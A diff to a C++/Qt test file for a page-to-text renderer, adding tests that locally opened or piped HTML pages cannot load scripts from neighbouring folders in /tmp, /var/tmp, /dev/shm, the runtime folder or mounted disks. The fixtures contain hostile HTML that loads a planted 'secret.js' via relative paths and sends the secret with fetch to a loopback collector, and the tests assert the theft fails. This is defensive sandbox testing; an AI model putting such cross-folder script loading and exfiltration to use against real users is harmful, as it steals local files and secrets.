@@ -1,10 +1,12 @@
 #include "app/form1.h"
 #include "loading/page_to_text.h"
+#include "loading/streamed_documents.h"
 #include "platform/failure.h"
 #include "platform/file_names.h"
 #include "platform/local_pages.h"
 #include "platform/rich_text_box.h"
 #include "platform/web_browser.h"
+#include "testkit/environment_override.h"
 #include "testkit/loopback_collector.h"
 #include "testkit/loopback_server.h"
 #include "testkit/scripted_dialogs.h"
@@ -14,6 +16,7 @@
 #include <QDir>
 #include <QDirIterator>
 #include <QFile>
+#include <QHash>
 #include <QImage>
 #include <QPushButton>
 #include <QSet>
@@ -26,7 +29,9 @@
 #include <cerrno>
 #include <cstdio>
 
+#include <fcntl.h>
 #include <sys/stat.h>
+#include <unistd.h>
 
 using namespace std::chrono_literals;
 
@@ -108,6 +113,10 @@ private slots:
     void reachFolder();
     void fitsKind_data();
     void fitsKind();
+    void sharedPlacesNameEverySharedFolder();
+    void pageInASharedPlace_data();
+    void pageInASharedPlace();
+    void streamReadsNothingButItself();
     void pageReadsNoOtherFile_data();
     void pageReadsNoOtherFile();
     void ownFilesStillApply();
@@ -244,30 +253,213 @@ void tst_LocalPages::reachFolder_data()
 {
     QTest::addColumn<QString>("folder");
     QTest::addColumn<QString>("expected");
+    QTest::addColumn<bool>("shared");
     QTest::newRow("documentation set: its shared folders above")
-        << QStringLiteral("/usr/share/doc/python3/html/library") << QStringLiteral("/usr/share");
+        << QStringLiteral("/usr/share/doc/python3/html/library") << QStringLiteral("/usr/share")
+        << false;
     QTest::newRow("a page in Downloads: that folder only")
-        << QStringLiteral("/home/ann/Downloads") << QStringLiteral("/home/ann/Downloads");
+        << QStringLiteral("/home/ann/Downloads") << QStringLiteral("/home/ann/Downloads") << false;
     QTest::newRow("a site unpacked in Downloads: the site")
         << QStringLiteral("/home/ann/Downloads/site/api/sub")
-        << QStringLiteral("/home/ann/Downloads/site");
+        << QStringLiteral("/home/ann/Downloads/site") << false;
     QTest::newRow("a page right in the home folder: its own folder")
-        << QStringLiteral("/home/ann") << QStringLiteral("/home/ann");
+        << QStringLiteral("/home/ann") << QStringLiteral("/home/ann") << true;
     QTest::newRow("a folder of its own in the temporary folder")
-        << QStringLiteral("/tmp/mail-1234/parts") << QStringLiteral("/tmp/mail-1234/parts");
+        << QStringLiteral("/tmp/mail-1234/parts") << QStringLiteral("/tmp/mail-1234/parts")
+        << false;
     QTest::newRow("a home inside the temporary folder is not climbed to")
         << QStringLiteral("/tmp/x/home/ann/Documents/page")
-        << QStringLiteral("/tmp/x/home/ann/Documents/page");
-    QTest::newRow("the root itself") << QStringLiteral("/") << QStringLiteral("/");
+        << QStringLiteral("/tmp/x/home/ann/Documents/page") << false;
+    QTest::newRow("the root itself") << QStringLiteral("/") << QStringLiteral("/") << true;
+    // Every temporary folder, whatever TMPDIR names.
+    QTest::newRow("right in /tmp") << QStringLiteral("/tmp") << QStringLiteral("/tmp") << true;
+    QTest::newRow("right in /var/tmp")
+        << QStringLiteral("/var/tmp") << QStringLiteral("/var/tmp") << true;
+    QTest::newRow("a folder in /var/tmp: not the folders beside it")
+        << QStringLiteral("/var/tmp/unpacked/docs") << QStringLiteral("/var/tmp/unpacked/docs")
+        << false;
+    QTest::newRow("right in /dev/shm")
+        << QStringLiteral("/dev/shm") << QStringLiteral("/dev/shm") << true;
+    QTest::newRow("a folder in /dev/shm")
+        << QStringLiteral("/dev/shm/a") << QStringLiteral("/dev/shm/a") << false;
+    // The runtime folder: a stream's private folder, and the mounts of other programs in it.
+    QTest::newRow("a stream's folder in the private place")
+        << QStringLiteral("/run/user/1000/vantorel/stream-77-aB3dEf")
+        << QStringLiteral("/run/user/1000/vantorel/stream-77-aB3dEf") << false;
+    QTest::newRow("right in the runtime folder")
+        << QStringLiteral("/run/user/1000") << QStringLiteral("/run/user/1000") << true;
+    QTest::newRow("a share mounted under the runtime folder: not above its folder")
+        << QStringLiteral("/run/user/1000/gvfs/smb-share:server=s,share=d/site/api")
+        << QStringLiteral("/run/user/1000/gvfs/smb-share:server=s,share=d/site") << false;
+    QTest::newRow("right at the top of a mounted disk")
+        << QStringLiteral("/media/ann/USB") << QStringLiteral("/media/ann/USB") << true;
+    QTest::newRow("a folder on a mounted disk: never a folder right on it")
+        << QStringLiteral("/media/ann/USB/photos/site/api")
+        << QStringLiteral("/media/ann/USB/photos/site") << false;
+    QTest::newRow("a disk mounted in Downloads is not climbed out of")
+        << QStringLiteral("/home/ann/Downloads/stick/pages/sub")
+        << QStringLiteral("/home/ann/Downloads/stick/pages/sub") << false;
+    QTest::newRow("nor is a disk mounted in a project's folder")
+        << QStringLiteral("/srv/project/disk") << QStringLiteral("/srv/project/disk") << true;
 }
 
 void tst_LocalPages::reachFolder()
 {
     QFETCH(QString, folder);
     QFETCH(QString, expected);
-    const QStringList places {QStringLiteral("/"), QStringLiteral("/home/ann"),
-                              QStringLiteral("/tmp"), QStringLiteral("/tmp/x/home/ann")};
-    QCOMPARE(LocalPages::reachFolder(folder, places), expected);
+    QFETCH(bool, shared);
+    const QStringList places {QStringLiteral("/"),
+                              QStringLiteral("/home/ann"),
+                              QStringLiteral("/tmp"),
+                              QStringLiteral("/tmp/x/home/ann"),
+                              QStringLiteral("/var/tmp"),
+                              QStringLiteral("/dev/shm"),
+                              QStringLiteral("/run/user"),
+                              QStringLiteral("/run/user/1000"),
+                              QStringLiteral("/run/user/1000/vantorel"),
+                              QStringLiteral("/media")};
+    // File systems mounted at these folders; the rest is on the root's.
+    const QHash<QString, dev_t> mounted {{QStringLiteral("/media/ann/USB"), 2},
+                                         {QStringLiteral("/home/ann/Downloads/stick"), 3},
+                                         {QStringLiteral("/run/user/1000/gvfs"), 4},
+                                         {QStringLiteral("/srv/project/disk"), 5}};
+    const LocalPages::DeviceOf device = [&mounted](const QString &path) {
+        for (auto top = mounted.cbegin(); top != mounted.cend(); ++top) {
+            if (path == top.key() || path.startsWith(top.key() + QLatin1Char('/')))
+                return std::optional<dev_t>(top.value());
+        }
+        return std::optional<dev_t>(1);
+    };
+    QCOMPARE(LocalPages::reachFolder(folder, places, device), expected);
+    QCOMPARE(LocalPages::isSharedPlace(expected, places, device), shared);
+}
+
+void tst_LocalPages::sharedPlacesNameEverySharedFolder()
+{
+    // A temporary and a runtime folder elsewhere than usual: the usual ones stay shared places.
+    EnvironmentOverride environment;
+    const QString elsewhere = g_root->filePath(QStringLiteral("elsewhere"));
+    QVERIFY(QDir().mkpath(elsewhere + QStringLiteral("/tmp")));
+    QVERIFY(QDir().mkpath(elsewhere + QStringLiteral("/runtime")));
+    environment.set("TMPDIR", elsewhere + QStringLiteral("/tmp"));
+    environment.set("XDG_RUNTIME_DIR", elsewhere + QStringLiteral("/runtime"));
+    const QStringList places = LocalPages::sharedPlaces();
+    QStringList expected {QStringLiteral("/"),
+                          home(),
+                          elsewhere + QStringLiteral("/tmp"),
+                          elsewhere + QStringLiteral("/runtime"),
+                          QStringLiteral("/run/user"),
+                          QStringLiteral("/run/user/%1").arg(::getuid()),
+                          QStringLiteral("/media"),
+                          QStringLiteral("/mnt"),
+                          QStringLiteral("/run/media"),
+                          QStringLiteral("/proc"),
+                          QStringLiteral("/sys"),
+                          QStringLiteral("/dev")};
+    for (const char *temporary : {"/tmp", "/var/tmp", "/dev/shm"}) {
+        if (QFileInfo::exists(QString::fromLatin1(temporary)))
+            expected << QFileInfo(QString::fromLatin1(temporary)).canonicalFilePath();
+    }
+    for (const QString &place : std::as_const(expected))
+        QVERIFY2(places.contains(place),
+                 qPrintable(place + QStringLiteral(" in ") + places.join(QLatin1Char(' '))));
+}
+
+void tst_LocalPages::pageInASharedPlace_data()
+{
+    QTest::addColumn<QString>("place");
+    QTest::addColumn<bool>("rightIn");
+    for (const char *place : {"/tmp", "/var/tmp", "/dev/shm"}) {
+        QTest::addRow("right in %s", place) << QString::fromLatin1(place) << true;
+        QTest::addRow("in a folder of its own in %s", place) << QString::fromLatin1(place) << false;
+    }
+}
+
+void tst_LocalPages::pageInASharedPlace()
+{
+    // Saved where other programs and people keep their things too, with TMPDIR set elsewhere: the
+    // page uses its own files and none of the folders beside it.
+    QFETCH(QString, place);
+    QFETCH(bool, rightIn);
+    if (!QFileInfo(place).isDir() || !QFileInfo(place).isWritable())
+        QSKIP("no such place to write to here");
+    EnvironmentOverride environment;
+    const QString elsewhere = g_root->filePath(QStringLiteral("elsewhere-tmp"));
+    QVERIFY(QDir().mkpath(elsewhere));
+    environment.set("TMPDIR", elsewhere);
+
+    const QString unique = QUuid::createUuid().toString(QUuid::Id128);
+    QTemporaryDir neighbour(place + QStringLiteral("/vtl-neighbour-XXXXXX"));
+    QTemporaryDir own(place + QStringLiteral("/vtl-own-XXXXXX"));
+    QVERIFY(neighbour.isValid() && own.isValid());
+    TestFiles::write(neighbour.filePath(QStringLiteral("secret.js")),
+                     "var plantedSecret = '" + token() + "';\n");
+    const QString neighbourName = QFileInfo(neighbour.path()).fileName();
+    QString page;
+    QString ownScript;
+    QByteArray reference;
+    if (rightIn) {
+        page = place + QStringLiteral("/vtl-page-") + unique + QStringLiteral(".html");
+        ownScript = place + QStringLiteral("/vtl-page-") + unique + QStringLiteral("_files/own.js");
+        reference = "vtl-page-" + unique.toLatin1() + "_files/own.js";
+    } else {
+        page = own.filePath(QStringLiteral("page.html"));
+        ownScript = own.filePath(QStringLiteral("own.js"));
+        reference = "own.js";
+    }
+    const QString prefix = rightIn ? QString() : QStringLiteral("../");
+    TestFiles::write(ownScript, "say('own script ran');\n");
+    TestFiles::write(page, hostileDocument(withCollector(
+                               "<script src='" + reference + "'></script><script src='"
+                               + (prefix + neighbourName).toUtf8()
+                               + "/secret.js'></script>"
+                                 "<script>say(window.plantedSecret);"
+                                 " if (window.plantedSecret) fetch('http://{tcp}/' +"
+                                 " window.plantedSecret, {mode: 'no-cors'}).catch(e => 0);"
+                                 " done();</script>")));
+    const QString text = textWhenDone(page);
+    QFile::remove(page);
+    if (rightIn)
+        QDir(QFileInfo(ownScript).path()).removeRecursively();
+    QCOMPARE(text, QStringLiteral("own script ran\n\nundefined\n\ndone"));
+    expectCollectorSilent();
+}
+
+void tst_LocalPages::streamReadsNothingButItself()
+{
+    // A page given on standard input or through a pipe is read from a private copy in the runtime
+    // folder, where other programs keep their files and mounts too.
+    EnvironmentOverride environment;
+    const QString runtime = g_root->filePath(QStringLiteral("runtime"));
+    QVERIFY(QDir().mkpath(runtime));
+    QVERIFY(::chmod(QFile::encodeName(runtime).constData(), 0700) == 0);
+    environment.set("XDG_RUNTIME_DIR", runtime);
+    environment.set("TEMP", QString());
+    TestFiles::write(runtime + QStringLiteral("/gvfs/share/secret.js"),
+                     "var plantedSecret = '" + token() + "';\n");
+    TestFiles::write(runtime + QStringLiteral("/doc/1a2b/secret.js"),
+                     "var plantedSecret = '" + token() + "';\n");
+
+    int ends[2];
+    QVERIFY(::pipe(ends) == 0);
+    const QByteArray bytes
+        = hostileDocument("<script src='beside.js'></script><script src='../secret.js'></script>"
+                          "<script src='../../gvfs/share/secret.js'></script>"
+                          "<script src='../../doc/1a2b/secret.js'></script>"
+                          "<script>say(window.plantedSecret); done();</script>");
+    QCOMPARE(::write(ends[1], bytes.constData(), std::size_t(bytes.size())), ssize_t(bytes.size()));
+    ::close(ends[1]);
+    const StreamedDocuments::LocalCopy copy(QStringLiteral("/dev/fd/%1").arg(ends[0]));
+    ::close(ends[0]);
+    // Even what lies beside the copy, in its own folder and the private folder above.
+    const QString folder = QFileInfo(copy.path()).path();
+    TestFiles::write(folder + QStringLiteral("/beside.js"),
+                     "var plantedSecret = '" + token() + "';\n");
+    TestFiles::write(QFileInfo(folder).path() + QStringLiteral("/secret.js"),
+                     "var plantedSecret = '" + token() + "';\n");
+    const QString text = textWhenDone(copy.path());
+    QFile::remove(QFileInfo(folder).path() + QStringLiteral("/secret.js"));
+    QCOMPARE(text, QStringLiteral("undefined\n\ndone"));
 }
 
 void tst_LocalPages::fitsKind_data()
